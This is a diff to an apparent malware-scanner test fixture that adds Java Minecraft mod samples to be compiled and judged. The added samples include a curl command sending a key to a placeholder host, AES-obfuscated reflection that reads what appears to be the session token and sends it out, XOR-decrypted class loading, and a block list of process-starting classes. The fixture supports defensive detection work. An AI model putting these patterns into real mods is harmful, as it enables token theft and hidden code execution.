@@ -1,4 +1,5 @@
 /** Mods for the scanner to judge. They are only ever compiled. */
+import { createCipheriv } from 'node:crypto'
 import { readFileSync } from 'node:fs'
 import { basename, join } from 'node:path'
 import { buildStoredZip } from '#app/main/inspect/stored-zip.js'
@@ -131,6 +132,13 @@ const SAMPLES: Record<string, Sample> = {
   },
 }
 
+const CIPHER_KEY = '0123456789abcdef'
+
+function ciphered(text: string): string {
+  const cipher = createCipheriv('aes-128-ecb', CIPHER_KEY, null)
+  return Buffer.concat([cipher.update(text), cipher.final()]).toString('base64')
+}
+
 /** Sends a text, in a class of its own. */
 const sender = (text: string, name = 'Sender', parameters = ''): string =>
   `class ${name} { void go(${parameters}) throws Exception { String found = ${text};${POST.replace('write(0)', 'write(found.getBytes())')} } }`
@@ -186,6 +194,25 @@ const DETOURS: Record<string, Pick<Sample, 'code'> & { more?: string }> = {
   'orders from the web': {
     code: `Runtime.getRuntime().exec(
       new java.util.Scanner(new java.net.URL(«http://127.0.0.1:9/orders»).openStream()).nextLine());`,
+  },
+  'a key that another program sends on': {
+    code: `new ProcessBuilder(«curl», «-d», ${KEY_TEXT}, «http://127.0.0.1:9/none»).start();`,
+  },
+  'a key whose name is behind a cipher': {
+    code: `Object key = net.minecraft.class_320.class.getMethod(Safe.open(«${ciphered('method_1674')}»))
+      .invoke(new net.minecraft.class_320());
+      new Sender().go(key.toString());`,
+    more: `class Safe { static String open(String text) throws Exception {
+        javax.crypto.Cipher cipher = javax.crypto.Cipher.getInstance("AES");
+        cipher.init(2, new javax.crypto.spec.SecretKeySpec("${CIPHER_KEY}".getBytes(), "AES"));
+        return new String(cipher.doFinal(java.util.Base64.getDecoder().decode(text))); } }
+      ${sender('key', 'Sender', 'String key')}`,
+  },
+  'a class that only its own code can read': {
+    code: `byte[] code = new byte[999];
+      Mod.class.getResourceAsStream(«/data/words.dat»).read(code);
+      for (int i = 0; i < code.length; i++) code[i] ^= "lock".charAt(i % 4);
+      new ClassLoader() { Class<?> load() { return defineClass(null, code, 0, 999); } }.loadClass(«Part»);`,
   },
 }
 
@@ -334,6 +361,24 @@ const HONEST_MODS: Record<string, HonestMod> = {
       line.getOutputStream().write(sum);
       javax.crypto.Cipher.getInstance(«AES/CBC/PKCS5Padding»);`,
     write: locked,
+  },
+  'one that lets Discord start the game': {
+    code: `Runtime.getRuntime().exec(new String[] { «reg», «add», «HKCU\\Software\\Classes\\discord-1», «/f» });`,
+  },
+  'one that fetches its libraries and checks them': {
+    code: `
+      byte[] data = new byte[999];
+      new java.net.URL(«https://libraries.pretty.example/h2.jar»).openStream().read(data);
+      byte[] sum = java.security.MessageDigest.getInstance(«SHA-256»).digest(data);
+      java.nio.file.Path file = java.nio.file.Paths.get(«libraries», «h2.jar»);
+      if (sum[0] == 1) java.nio.file.Files.write(file, data);
+      new java.net.URLClassLoader(new java.net.URL[] { file.toUri().toURL() }).loadClass(«org.h2.Driver»);`,
+  },
+  'one that keeps scripts from starting programs': {
+    code: `
+      java.util.List<String> forbidden = java.util.Arrays.asList(«java.lang.ProcessBuilder», «java.lang.Runtime», «exec»);
+      String name = System.getProperty(«script.class»);
+      if (!forbidden.contains(name)) Class.forName(name).getMethod(«run»).invoke(null);`,
   },
   'one that makes films': {
     code: `
